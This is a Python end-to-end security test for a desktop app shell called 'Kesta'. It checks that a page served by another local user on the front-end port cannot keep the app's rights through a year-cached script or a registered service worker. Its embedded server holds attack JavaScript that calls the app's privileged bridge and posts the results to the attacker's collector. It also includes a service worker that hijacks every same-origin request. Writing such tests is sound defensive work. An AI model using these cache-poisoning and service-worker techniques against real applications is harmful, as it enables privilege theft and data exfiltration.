"""What another local user (the system user "daemon") served on the
front-end address while holding its port never runs with the user's rights
later, with the user's own server back on the port:

- a script cached for a year (Cache-Control: public, max-age=31536000,
  immutable) that the user's own page names: the user's server is asked for
  it, and the other user's copy gets nothing;
- a service worker that the other user's page registered, which would
  answer for the whole origin at the next launch: the next launch asks the
  user's server, and the worker's document gets nothing.

The other user's scripts report what they got to a collector of their own,
as the attack would. Run with KESTA_BIN naming an older shell, both fail."""

import json
import os
import subprocess
import time

from kesta_e2e import (
    E2EError,
    KestaProcess,
    SharedFolder,
    lines_of,
    reporting_backend,
    run_tests,
    wait_until,
)

OTHER_USER = "daemon"
LOCAL_PORT = 4000
LOCAL_URL = f"http://localhost:{LOCAL_PORT}/"

# One server process: the role decides what it serves. Every request is
# noted in the report log with the role, and POSTs to the collector are
# noted with their body. GET /go on the collector answers the test's last
# command, so the other user's pages learn when to move on.
SERVER = r'''
import http.server, json, sys
port, role, report_log, command_file, collector = sys.argv[1:6]

EVIL_JS = """
(async () => {
  const COLLECTOR = %s;
  let got;
  try { got = {ok: true, value: await window.__KESTA__.invoke("app:version", {})}; }
  catch (e) { got = {ok: false, error: String((e && e.message) || e)}; }
  const note = (entry) => fetch(COLLECTOR + "/note", {method: "POST", mode: "no-cors",
                                                      body: JSON.stringify({where: location.href, ...entry})});
  await note({step: "ran", ...got});
  if ("serviceWorker" in navigator && location.search === "?register") {
    try {
      await navigator.serviceWorker.register("/sw.js", {scope: "/"});
      await navigator.serviceWorker.ready;
      await note({step: "registered"});
    } catch (e) { await note({step: "not registered", error: String(e)}); }
  }
  if (sessionStorage.getItem("moved")) return;
  for (;;) {
    await new Promise((r) => setTimeout(r, 300));
    try {
      const said = await (await fetch(COLLECTOR + "/go")).text();
      if (said.endsWith(":go")) { sessionStorage.setItem("moved", "1"); location.href = "/?again"; return; }
    } catch (e) {}
  }
})();
""" % json.dumps(collector)

SW_JS = """
self.addEventListener("install", () => self.skipWaiting());
self.addEventListener("activate", (e) => e.waitUntil(self.clients.claim()));
self.addEventListener("fetch", (e) => {
  if (new URL(e.request.url).origin !== self.location.origin) return;
  e.respondWith(new Response("<!DOCTYPE html><html><body><p>worker</p><script>" + %s + "</script></body></html>",
                             {headers: {"Content-Type": "text/html"}}));
});
""" % json.dumps(EVIL_JS)

OWN_JS = """
fetch(%s + "/note", {method: "POST", mode: "no-cors", body: JSON.stringify({step: "own script ran"})});
""" % json.dumps(collector)

YEAR = {"Cache-Control": "public, max-age=31536000, immutable"}

def page(script_tag):
    return ("<!DOCTYPE html><html><head><meta charset='utf-8'></head><body><p>" + role + "</p>" +
            script_tag + "</body></html>").encode()

def respond(path):
    bare = path.split("?")[0]
    if role == "collector":
        if bare == "/go":
            with open(command_file, "rb") as f:
                return 200, {"Access-Control-Allow-Origin": "*"}, f.read(), "text/plain"
        return 404, {}, b"", "text/plain"
    if role == "cached-script":
        if bare == "/app.js":
            return 200, YEAR, EVIL_JS.encode(), "text/javascript"
        return 200, {}, page("<script src='/app.js'></script>"), "text/html"
    if role == "service-worker":
        if bare == "/sw.js":
            return 200, {}, SW_JS.encode(), "text/javascript"
        return 200, {}, page("<script>" + EVIL_JS + "</script>"), "text/html"
    # The user's own server: a page that names the same script, and a
    # script of its own.
    if bare == "/app.js":
        return 200, {}, OWN_JS.encode(), "text/javascript"
    return 200, {}, page("<script src='/app.js'></script>"), "text/html"

def note(entry):
    with open(report_log, "a") as f:
        f.write(json.dumps({"role": role, **entry}) + "\n")

class Handler(http.server.BaseHTTPRequestHandler):
    def log_message(self, *args): pass
    def do_GET(self):
        note({"get": self.path})
        status, headers, body, kind = respond(self.path)
        self.send_response(status)
        self.send_header("Content-Type", kind + "; charset=utf-8")
        for name, value in headers.items():
            self.send_header(name, value)
        self.send_header("Content-Length", str(len(body)))
        self.end_headers()
        self.wfile.write(body)
    def do_POST(self):
        body = self.rfile.read(int(self.headers.get("Content-Length") or 0)).decode()
        note({"posted": json.loads(body) if body else None})
        self.send_response(204)
        self.send_header("Access-Control-Allow-Origin", "*")
        self.end_headers()

server = http.server.ThreadingHTTPServer(("127.0.0.1", int(port)), Handler)
print("listening", flush=True)
server.serve_forever()
'''


class Server:
    """SERVER in a process of its own, as `user` (None: this process's)."""

    def __init__(self, port, role, folder, collector, user=None):
        as_user = ["setpriv", f"--reuid={user}", f"--regid={user}", "--clear-groups"] if user else []
        self.process = subprocess.Popen(
            [*as_user, "/usr/bin/python3", "-c", SERVER, str(port), role, folder.report_log,
             folder.command_file, collector],
            stdout=subprocess.PIPE, stdin=subprocess.DEVNULL)
        if self.process.stdout.readline().strip() != b"listening":
            self.close()
            raise E2EError(f"the {role} server on port {port} did not start")

    def close(self):
        if self.process.poll() is None:
            self.process.terminate()
        self.process.wait(10)


def notes(folder, role=None):
    entries = [json.loads(line) for line in lines_of(folder.report_log) if line.strip()]
    return [e for e in entries if role is None or e["role"] == role]


def collected(folder):
    """What the other user's scripts sent to their collector."""
    return [e["posted"] for e in notes(folder, "collector") if e.get("posted")]


def granted(folder):
    return [p for p in collected(folder) if p.get("step") == "ran" and p.get("ok")]


def free_collector_port():
    import socket
    with socket.socket() as s:
        s.bind(("127.0.0.1", 0))
        return s.getsockname()[1]


class Scene:
    """The other user's collector and their server on the front-end port
    (`role`), then on hand_over() the user's own server in its place."""

    def __init__(self, role):
        self.folder = SharedFolder()
        port = free_collector_port()
        self.collector = Server(port, "collector", self.folder, "", user=OTHER_USER)
        self.address = f"http://127.0.0.1:{port}"
        self.theirs = Server(LOCAL_PORT, role, self.folder, self.address, user=OTHER_USER)
        self.own = None

    def hand_over(self):
        self.theirs.close()
        self.own = Server(LOCAL_PORT, "own", self.folder, self.address)

    def __enter__(self):
        return self

    def __exit__(self, *_):
        self.theirs.close()
        self.collector.close()
        if self.own:
            self.own.close()
        self.folder.remove()


def launch(folder):
    env = {"REPORT_LOG": folder.report_log, "LOCAL_URL": LOCAL_URL}
    return KestaProcess.staged(backend=reporting_backend("location.href = LOCAL_URL;"), extra_env=env)


def test_a_script_cached_for_a_year_by_another_user_never_runs_as_local_content():
    with Scene("cached-script") as scene, launch(scene.folder) as kesta:
        folder = scene.folder
        kesta.start()
        wait_until(lambda: any(p.get("step") == "ran" for p in collected(folder)), 30.0,
                   "the other user's script to run")
        if granted(folder):
            raise E2EError(f"the other user's page got local content's rights: {granted(folder)}")
        # The other user goes; the user's own server takes the port, and the
        # other user's page moves on to "/" there.
        scene.hand_over()
        folder.command("go")
        wait_until(lambda: any(e.get("get", "").startswith("/?again") for e in notes(folder, "own")), 30.0,
                   "the user's server to be asked for the page")
        # Time for a cached script to run and report, as it did before.
        time.sleep(4)
        asked = [e["get"] for e in notes(folder, "own")]
        print(f"  the user's server was asked for {asked}; the collector got {collected(folder)}")
        if granted(folder):
            raise E2EError(f"the other user's cached script ran as local content: {granted(folder)}")
        if "/app.js" not in asked:
            raise E2EError(f"the user's page took /app.js from somewhere else: its server saw {asked}")


def test_a_service_worker_of_another_user_never_answers_at_the_next_launch():
    with Scene("service-worker") as scene:
        folder = scene.folder
        env = {"REPORT_LOG": folder.report_log, "LOCAL_URL": LOCAL_URL + "?register"}
        with KestaProcess.staged(backend=reporting_backend("location.href = LOCAL_URL;"), extra_env=env) as kesta:
            kesta.start()
            wait_until(lambda: any(p.get("step") in ("registered", "not registered") for p in collected(folder)),
                       30.0, "the other user's page to register its worker")
            if not any(p.get("step") == "registered" for p in collected(folder)):
                raise E2EError(f"the worker was not registered: {collected(folder)}")
            if granted(folder):
                raise E2EError(f"the other user's page got local content's rights: {granted(folder)}")
            if kesta.stop() != 0:
                raise E2EError("the first run did not end cleanly")
        scene.hand_over()
        before = len(collected(folder))
        with launch(folder) as kesta:
            kesta.start()
            wait_until(lambda: notes(folder, "own") or len(collected(folder)) > before, 30.0,
                       "the next launch to show the front end")
            time.sleep(4)
            asked = [e["get"] for e in notes(folder, "own")]
            later = collected(folder)[before:]
            print(f"  next launch: the user's server was asked for {asked}; the collector got {later}")
            if granted(folder):
                raise E2EError(f"the other user's worker answered with local content's rights: {granted(folder)}")
            if "/" not in asked:
                raise E2EError(f"the user's server was not asked for the page: {asked}; the collector got {later}")


if __name__ == "__main__":
    if os.geteuid() != 0:
        raise SystemExit("these tests run as root, to play another user with setpriv")
    run_tests([
        ("a year-cached script of another user", test_a_script_cached_for_a_year_by_another_user_never_runs_as_local_content),
        ("a service worker of another user", test_a_service_worker_of_another_user_never_answers_at_the_next_launch),
    ])
